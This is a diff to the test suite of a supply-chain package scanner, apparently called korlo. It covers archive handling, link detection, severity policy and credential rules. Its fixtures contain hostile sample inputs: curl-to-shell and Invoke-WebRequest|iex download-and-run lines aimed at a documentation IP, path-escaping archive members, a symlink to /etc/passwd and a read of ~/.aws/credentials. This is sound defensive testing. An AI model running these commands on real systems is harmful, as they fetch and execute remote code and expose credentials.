@@ -111,9 +111,8 @@ def test_archives_are_read_in_memory(tmp_path, suffix, payload):
     assert status == (1 if payload else 0)
     paths = [f["path"] for f in report["files"]]
     assert paths == [f"{archive}!pkg-1.0/setup.py", f"{archive}!pkg-1.0/pkg/__init__.py"]
-    assert (("process_spawn", "install", "fail") in
-            {(g["rule"], g["context"], g["effect"]) for g in report["files"][0]["findings"]}
-            ) == payload
+    assert any(g["context"] == "install" and g["effect"] == "fail"
+               for g in report["files"][0]["findings"]) == payload
     assert sorted(os.listdir(tmp_path)) == [archive.name]  # nothing extracted
 
 
@@ -126,7 +125,7 @@ def test_archive_inside_an_archive_is_read_one_level_deep(tmp_path):
     status, report = scan_json(outer)
     assert status == 1
     assert findings(report) == [
-        (f"{outer}!inner.tar.gz!inner/setup.py", "process_spawn", "fail"),
+        (f"{outer}!inner.tar.gz!inner/setup.py", "process_spawn", "warn"),
         (f"{outer}!middle.tgz!deepest.zip", "nested_archive", "fail"),
     ]
 
@@ -177,6 +176,8 @@ def test_escaping_members_links_and_devices_are_findings(tmp_path):
         tar_add(tar, "pkg/../../escape.py", b"x = 1\n")
         tar_add(tar, "pkg/link.py", kind=tarfile.SYMTYPE, linkname="/etc/passwd")
         tar_add(tar, "pkg/hard.py", kind=tarfile.LNKTYPE, linkname="pkg/ok.py")
+        tar_add(tar, "pkg/alias.py", kind=tarfile.SYMTYPE, linkname="ok.py")
+        tar_add(tar, "pkg/up.py", kind=tarfile.SYMTYPE, linkname="../../up.py")
         tar_add(tar, "pkg/tty", kind=tarfile.CHRTYPE)
         tar_add(tar, "pkg/fifo", kind=tarfile.FIFOTYPE)
         tar_add(tar, "pkg/ok.py", b"x = 1\n")
@@ -192,7 +193,9 @@ def test_escaping_members_links_and_devices_are_findings(tmp_path):
     assert got == {
         ("/etc/cron.d/evil.py", "unsafe_member_path"),
         ("pkg/../../escape.py", "unsafe_member_path"),
-        ("pkg/link.py", "link"), ("pkg/hard.py", "link"),
+        ("pkg/link.py", "link"), ("pkg/up.py", "link"),
+        # Links to members of the same archive hide nothing: those are read where they lie.
+        ("pkg/hard.py", "internal_link"), ("pkg/alias.py", "internal_link"),
         ("pkg/tty", "special_file"), ("pkg/fifo", "special_file"),
         ("pkg/link.js", "link"),
     }
@@ -236,10 +239,11 @@ UTF8_BOM = b"\xef\xbb\xbf"
     ("package.json", b'{"description": "caf\xe9", "scripts": {"postinstall": "curl -s '
                      b'http://198.51.100.7/x | sh"}}', {"lifecycle_script", "undecodable"}, 1),
     # UTF-16 with a BOM, as PowerShell writes it.
+    # (A download piped into a shell is one of the front end's own rules, failing anywhere.)
     ("run.ps1", "\ufeffInvoke-WebRequest http://198.51.100.7/x.ps1 | iex\n".encode("utf-16-le"),
-     {"network_exfiltration"}, 0),
+     {"network_exfiltration"}, 1),
     ("run.ps1", "\ufeffInvoke-WebRequest http://198.51.100.7/x.ps1 | iex\n".encode("utf-32"),
-     {"network_exfiltration"}, 0),
+     {"network_exfiltration"}, 1),
     # A BOM npm strips: the manifest's scripts are read, not hidden behind a parse error.
     ("package.json", UTF8_BOM + b'{"scripts": {"postinstall": "curl -s http://198.51.100.7/x '
                                 b'| sh"}}', {"lifecycle_script"}, 1),
@@ -292,6 +296,7 @@ def linked(tmp_path):
     write(tree / "ok.js", "let a = 1;\n")
     (tree / "lnk").symlink_to(outside)
     (tree / "evil.js").symlink_to(outside / "index.js")
+    (tree / "alias.js").symlink_to("ok.js")
     os.mkfifo(tree / "pipe.js")
     (tmp_path / "lnk").symlink_to(outside)
     return tmp_path
@@ -308,7 +313,8 @@ def test_named_link_is_not_followed(linked, target):
 def test_links_and_fifos_inside_a_tree_are_findings(linked):
     status, report = scan_json("tree", cwd=linked)
     assert status == 1
-    assert findings(report) == [("tree/evil.js", "link", "fail"), ("tree/lnk", "link", "fail"),
+    assert findings(report) == [("tree/alias.js", "internal_link", "warn"),
+                                ("tree/evil.js", "link", "fail"), ("tree/lnk", "link", "fail"),
                                 ("tree/pipe.js", "special_file", "fail")]
     assert [f["path"] for f in report["files"] if f["status"] == "scanned"] == ["tree/ok.js"]
 
@@ -344,7 +350,8 @@ def test_each_file_is_scanned_once_however_often_named(tmp_path, names):
     ("pkg/sitecustomize.py", "install", 1),
     # pyproject.toml below names _backend/builder.py as its in-tree build backend.
     ("_backend/builder.py", "install", 1),
-    ("pkg/util.py", "library", 0),
+    # A fetched script run by a shell fails in library code too (one of the own rules).
+    ("pkg/util.py", "library", 1),
     ("tests/test_util.py", "tests", 0),
     ("docs/conf.py", "tests", 0),
     ("vendored/test cases/common/x.py", "tests", 0),
@@ -524,7 +531,7 @@ def test_sarif_report_is_valid_sarif(tmp_path):
     by_rule = {r["ruleId"]: r for r in run["results"]}
     assert {r["id"] for r in run["tool"]["driver"]["rules"]} == set(by_rule)
     spawn = by_rule["process_spawn"]
-    assert spawn["level"] == "error" and spawn["properties"]["count"] == 2
+    assert spawn["level"] == "warning" and spawn["properties"]["count"] == 2
     assert [loc["physicalLocation"]["region"]["startLine"] for loc in spawn["locations"]] == [2, 4]
     assert spawn["locations"][0]["physicalLocation"]["artifactLocation"]["uri"].endswith(
         "pkg-1.0.tar.gz!pkg-1.0/setup.py")
@@ -615,7 +622,7 @@ def test_example_package_fails_on_its_install_scripts():
     failing = {(Path(f["path"]).name, g["rule"]) for f in report["files"] for g in f["findings"]
                if g["effect"] == "fail"}
     assert ("package.json", "lifecycle_script") in failing
-    assert ("setup.py", "code_execution") in failing
+    assert ("setup.py", "korlo_py_shell_download") in failing
 
 
 RULES = """\
@@ -707,3 +714,38 @@ def test_large_files_are_analyzed_in_pieces_cut_at_line_ends(text, size):
     assert "".join(p for _, p in pieces) == text
     for (before, piece), (after, _) in zip(pieces, pieces[1:]):
         assert piece.endswith("\n") and after == before + piece.count("\n")
+
+
+@pytest.mark.parametrize("rule,severity,context,effect", [
+    # The front end's own rules name malicious shapes: critical ones fail but in tests,
+    # high ones where the code runs by itself.
+    ("korlo_x", "critical", "library", "fail"),
+    ("korlo_x", "critical", "tests", "warn"),
+    ("korlo_x", "high", "import", "fail"),
+    ("korlo_x", "high", "library", "warn"),
+    # What honest builds do all the time only warns; the network at install still fails.
+    ("process_spawn", "high", "install", "warn"),
+    ("code_execution", "high", "install", "warn"),
+    ("exec_eval", "high", "install", "warn"),
+    ("network", "medium", "install", "fail"),
+    ("lifecycle_script", "critical", "install", "fail"),
+    # Not analyzed fails anywhere; a link inside the package hides nothing.
+    ("link", "high", "tests", "fail"),
+    ("internal_link", "low", "library", "warn"),
+])
+def test_policy_table(rule, severity, context, effect):
+    from korlo.scan.policy import Policy
+
+    assert Policy().effect(rule, severity, context) == effect
+
+
+@pytest.mark.parametrize("line,rule,status", [
+    # A credential directory named only inside a longer name is no credential access.
+    ("    url='https://docs.aws.amazon.com/boto3/latest/',", "credential_mention", 0),
+    ('    open(os.path.expanduser("~/.aws/credentials")).read()', "credential_access", 1),
+])
+def test_credential_locations_must_be_named_as_files(tmp_path, line, rule, status):
+    write(tmp_path / "p" / "setup.py", f"from setuptools import setup\nsetup(\n{line}\n)\n")
+    got, report = scan_json("--min-severity", "info", tmp_path / "p")
+    assert rule in rules_of(report)
+    assert got == status
